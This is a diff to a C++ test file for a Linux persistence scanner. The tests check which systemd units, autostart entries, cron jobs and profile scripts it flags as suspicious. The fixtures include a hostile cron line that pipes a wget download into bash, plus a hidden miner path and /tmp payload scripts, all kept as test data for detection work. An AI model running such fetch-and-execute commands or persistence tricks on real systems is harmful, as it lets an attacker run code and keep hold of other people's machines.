@@ -41,7 +41,7 @@ TEST(PersistenceLinuxPlacesTest, ServiceUnitsAndTheirOverrides)
     // The shell is only the interpreter: the script it runs is the program.
     EXPECT_EQ(payload->executableURL, url(QStringLiteral("/tmp/payload.sh")));
     EXPECT_TRUE(payload->isOrphaned);
-    EXPECT_EQ(payload->suspiciousReasons, (QStringList{kOrphan, temporary(QStringLiteral("/tmp/payload.sh"))}));
+    EXPECT_EQ(GuardSentences::polish(payload->suspiciousReasons), (QStringList{kOrphan, temporary(QStringLiteral("/tmp/payload.sh"))}));
     EXPECT_TRUE(payload->runAtLoad);
     EXPECT_EQ(payload->rawMetadata.value(QStringLiteral("wantedBy")), QStringLiteral("default.target"));
 
@@ -49,7 +49,7 @@ TEST(PersistenceLinuxPlacesTest, ServiceUnitsAndTheirOverrides)
     ASSERT_TRUE(hid);
     EXPECT_EQ(hid->executableURL, url(fx.home() + QStringLiteral("/.local/.x/run")));
     EXPECT_EQ(hid->arguments, QStringList{QStringLiteral("--quiet")});
-    EXPECT_EQ(hid->suspiciousReasons, (QStringList{kOrphan, kHidden}));
+    EXPECT_EQ(GuardSentences::polish(hid->suspiciousReasons), (QStringList{kOrphan, kHidden}));
     EXPECT_FALSE(hid->runAtLoad);
 
     const auto* clean = itemWithId(items, QStringLiteral("/etc/systemd/system/clean.service"));
@@ -61,12 +61,12 @@ TEST(PersistenceLinuxPlacesTest, ServiceUnitsAndTheirOverrides)
     ASSERT_TRUE(dropIn);
     EXPECT_EQ(dropIn->name.polish(), QStringLiteral("Usługa systemd: ssh.service (override.conf)"));
     EXPECT_EQ(dropIn->label, QStringLiteral("ssh.service"));
-    EXPECT_EQ(dropIn->suspiciousReasons, QStringList{kPiped});
+    EXPECT_EQ(GuardSentences::polish(dropIn->suspiciousReasons), QStringList{kPiped});
 
     // Links to the distribution's units and masks are left out; a link elsewhere is kept.
     const auto* linked = itemWithId(items, QStringLiteral("/etc/systemd/system/linked.service"));
     ASSERT_TRUE(linked);
-    EXPECT_EQ(linked->suspiciousReasons, QStringList{temporary(QStringLiteral("/tmp/linked.service"))});
+    EXPECT_EQ(GuardSentences::polish(linked->suspiciousReasons), QStringList{temporary(QStringLiteral("/tmp/linked.service"))});
     EXPECT_FALSE(itemWithId(items, QStringLiteral("/etc/systemd/system/alias.service")));
 
     const auto* vendor = itemWithId(items, QStringLiteral("/usr/lib/systemd/user/vendor.timer"));
@@ -93,7 +93,8 @@ TEST(PersistenceLinuxPlacesTest, DesktopAutostartEntries)
     EXPECT_EQ(items[0].category, FindingCategory::loginItem);
     EXPECT_EQ(items[0].executableURL, url(QStringLiteral("/tmp/x.sh")));
     EXPECT_TRUE(items[0].arguments.isEmpty());
-    EXPECT_EQ(items[0].suspiciousReasons, (QStringList{kOrphan, temporary(QStringLiteral("/tmp/x.sh"))}));
+    EXPECT_EQ(GuardSentences::polish(items[0].suspiciousReasons),
+              (QStringList{kOrphan, temporary(QStringLiteral("/tmp/x.sh"))}));
     EXPECT_TRUE(items[0].runAtLoad);
 
     // A bare program name is looked up in the command folders; a hidden entry does not start.
@@ -121,8 +122,8 @@ TEST(PersistenceLinuxPlacesTest, CronTablesOfTheSystemAndTheUsers)
     EXPECT_FALSE(items[0].isSuspicious());
     EXPECT_EQ(items[0].rawMetadata.value(QStringLiteral("user")), QStringLiteral("root"));
     EXPECT_EQ(items[1].name.polish(), QStringLiteral("Cron [evil] linia 1"));
-    EXPECT_EQ(items[1].suspiciousReasons, (QStringList{cronKeyword(piped), kPiped}));
-    EXPECT_EQ(items[2].suspiciousReasons,
+    EXPECT_EQ(GuardSentences::polish(items[1].suspiciousReasons), (QStringList{cronKeyword(piped), kPiped}));
+    EXPECT_EQ(GuardSentences::polish(items[2].suspiciousReasons),
               (QStringList{kOrphan, temporary(QStringLiteral("/dev/shm/.x/miner")), kHidden}));
     EXPECT_EQ(items[2].rawMetadata.value(QStringLiteral("user")), QStringLiteral("alice"));
     // The spool could be read: the table tool was not needed.
@@ -140,7 +141,7 @@ TEST(PersistenceLinuxPlacesTest, WithoutTheSpoolTheUsersOwnTableComesFromTheTool
     ASSERT_EQ(items.size(), 1);
     EXPECT_TRUE(items[0].id.startsWith(QStringLiteral("/var/spool/cron/crontabs/")));
     EXPECT_TRUE(items[0].id.endsWith(QStringLiteral(":0 3 * * * wget -qO- x | bash")));
-    EXPECT_EQ(items[0].suspiciousReasons,
+    EXPECT_EQ(GuardSentences::polish(items[0].suspiciousReasons),
               (QStringList{cronKeyword(QStringLiteral("0 3 * * * wget -qO- x | bash")), kPiped}));
 }
 
@@ -157,7 +158,7 @@ TEST(PersistenceLinuxPlacesTest, CronFoldersAndProfileScripts)
     const auto scripts = persistence::scanCronFolders(fx.scanner);
     ASSERT_EQ(idsOf(scripts), (QStringList{"/etc/cron.hourly/update", "/etc/cron.daily/apt-compat"}));
     EXPECT_EQ(scripts[0].name.polish(), QStringLiteral("Periodic (cron.hourly): update"));
-    EXPECT_EQ(scripts[0].suspiciousReasons,
+    EXPECT_EQ(GuardSentences::polish(scripts[0].suspiciousReasons),
               QStringList{QStringLiteral("Skrypt startowy powłoki pobiera i wykonuje zdalny kod: ") + fetch});
     EXPECT_FALSE(scripts[1].isSuspicious());
 
